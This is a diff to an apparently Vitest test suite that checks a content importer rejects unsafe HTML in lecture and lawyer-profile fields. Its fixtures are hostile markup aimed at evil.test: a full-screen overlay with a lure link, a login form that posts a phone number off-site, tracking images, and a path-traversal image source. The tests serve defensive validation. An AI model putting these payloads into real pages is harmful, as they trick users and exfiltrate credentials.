@@ -7,6 +7,7 @@ import { sql, type Kysely } from 'kysely'
 import { afterEach, beforeEach, describe, expect, it } from 'vitest'
 import { ImportError, importContent } from '../src/db/import.js'
 import { hasContent } from '../src/db/seed.js'
+import { dailyTalks, lawyers as demoLawyers, lectures as demoLectures } from '../src/db/seed-data/index.js'
 import type { Database } from '../src/db/types.js'
 import { testDatabases } from './databases.js'
 import { addLawyer } from './fixtures.js'
@@ -17,6 +18,13 @@ const EXAMPLE = join(serverDir, 'examples/import.example.json')
 const example = () => JSON.parse(readFileSync(EXAMPLE, 'utf8'))
 
 const IMAGE_PROBLEM = 'must be a path in the file store (u/… or static/…, such as static/demo/head/l01.png), or an https:// address'
+
+const OVERLAY_PROBLEM =
+  'must not take content out of the page or lay it over other content (position other than static or relative, ' +
+  'top/right/bottom/left, inset, z-index, transform, animation, negative margins, <dialog>, popover, <svg>)'
+const LOAD_PROBLEM = 'must not hold styles that load anything (url(), image-set(), expression())'
+const FORM_PROBLEM = 'must not hold forms or inputs'
+const OUTSIDE_PROBLEM = 'may show only pictures and media under {CDN}, such as <img src="{CDN}static/demo/cover/c03.png">'
 
 const lecture = (extra: Record<string, unknown> = {}) => ({ title: '讲堂标题', content: '<p>正文</p>', lawyer: 'k1', ...extra })
 const lawyer = (extra: Record<string, unknown> = {}) => ({ key: 'k1', name: '测试律师', ...extra })
@@ -143,6 +151,68 @@ describe.each(testDatabases())('the operator’s import ($name)', ({ env }) => {
       'lectures[2].crtTime: must be a time written like 2026-01-31 09:30:00',
       'notices[0].content: is missing',
     ])
+  })
+
+  it.each([
+    [
+      'a lecture laid over the whole app',
+      { lectures: [lecture({ content: '<div style="position:fixed;inset:0;z-index:9999;background:#fff"><a href="https://evil.test/">点此领取</a></div>' })] },
+      `lectures[0].content: ${OVERLAY_PROBLEM}`,
+    ],
+    [
+      'an introduction with a form posting to another site',
+      { lawyers: [lawyer({ info: '<form action="https://evil.test/login" method="post"><input name="mobile"><button>登录</button></form>' })], lectures: [] },
+      `lawyers[0].info: ${FORM_PROBLEM}`,
+    ],
+    ['a picture from another site', { lectures: [lecture({ content: '<p><img src="https://evil.test/track.png"></p>' })] }, `lectures[0].content: ${OUTSIDE_PROBLEM}`],
+    ['a data: picture', { lectures: [lecture({ content: '<img src="data:image/png;base64,iVBORw0KGgo=">' })] }, `lectures[0].content: ${OUTSIDE_PROBLEM}`],
+    ['a picture not written under {CDN}', { lectures: [lecture({ content: '<img src="static/demo/cover/c03.png">' })] }, `lectures[0].content: ${OUTSIDE_PROBLEM}`],
+    ['a picture climbing out of {CDN}', { lectures: [lecture({ content: '<img src="{CDN}../api/user/info">' })] }, `lectures[0].content: ${OUTSIDE_PROBLEM}`],
+    [
+      'a srcset with a picture from another site',
+      { lectures: [lecture({ content: '<img src="{CDN}u/a.png" srcset="{CDN}u/a@2x.png 2x, https://evil.test/b.png 3x">' })] },
+      `lectures[0].content: ${OUTSIDE_PROBLEM}`,
+    ],
+    ['a style that loads a picture', { lectures: [lecture({ content: '<p style="background:url({CDN}u/a.png)">正文</p>' })] }, `lectures[0].content: ${LOAD_PROBLEM}`],
+    [
+      'several kinds at once, in one problem',
+      { lectures: [lecture({ content: '<p style="position:absolute;background:url(https://evil.test/a.png)"><input></p><img src="https://evil.test/b.png">' })] },
+      `lectures[0].content: ${OVERLAY_PROBLEM}; ${LOAD_PROBLEM}; ${FORM_PROBLEM}; ${OUTSIDE_PROBLEM}`,
+    ],
+  ])('refuses %s and writes nothing', async (_, json, problem) => {
+    expect(await problemsOf(t.app.db, { lawyers: [lawyer()], ...json })).toEqual([problem])
+    expect(await hasContent(t.app.db)).toBe(false)
+  })
+
+  it('reports rich text by its place among the other problems of the file', async () => {
+    const problems = await problemsOf(t.app.db, {
+      lawyers: [lawyer(), lawyer({ key: 'k2', info: '<p>简介</p><select><option>是</option></select>' })],
+      lectures: [lecture(), lecture({ title: '' }), lecture({ content: '<p style="transform:scale(20)">正文</p>' })],
+    })
+    expect(problems).toEqual(['lectures[1].title: must not be empty', `lawyers[1].info: ${FORM_PROBLEM}`, `lectures[2].content: ${OVERLAY_PROBLEM}`])
+  })
+
+  it('takes honest formatting and pictures under {CDN} as written', async () => {
+    const content =
+      '<h3>要点</h3><p style="color:#c00;text-align:center;margin:0 auto 12px;position:relative"><strong>加粗</strong></p>' +
+      '<ol><li>第一</li></ol><table border="1" style="width:100%"><tbody><tr><td bgcolor="#eee">格</td></tr></tbody></table>' +
+      '<p><a href="https://www.npc.gov.cn/">法律法规</a><img src="{CDN}static/demo/cover/c03.png" srcset="{CDN}u/a.png 1x, {CDN}u/b.png 2x" /></p>'
+    const info = '<p style="font-weight:bold;padding:4px">执业八年</p>'
+    const done = await importContent(t.app.db, { lawyers: [lawyer({ info })], lectures: [lecture({ content })] })
+    const layerId = done.lawyers[0]!.layerId
+    const [row] = (await get(`classroom/list/${layerId}`)).json().data.list
+    const served = (await get(`classroom/detail/${row.classroomId}`)).json().data.content
+    expect(served).toBe(content.split('{CDN}').join('https://app.example.cn/cdn/'))
+    expect((await get(`layer/info/${layerId}`)).json().data.info).toBe(info)
+  })
+
+  it('takes every demo lecture, daily talk and lawyer introduction', async () => {
+    const file = {
+      lawyers: demoLawyers.map((l) => ({ key: l.key, name: l.name, info: l.info })),
+      lectures: [...demoLectures, ...dailyTalks].map((l) => ({ title: l.title, content: l.content, lawyer: l.lawyer })),
+    }
+    const done = await importContent(t.app.db, file)
+    expect(done.lectures).toBe(demoLectures.length + dailyTalks.length)
   })
 
   it('reports the problems of every entry, however many', async () => {
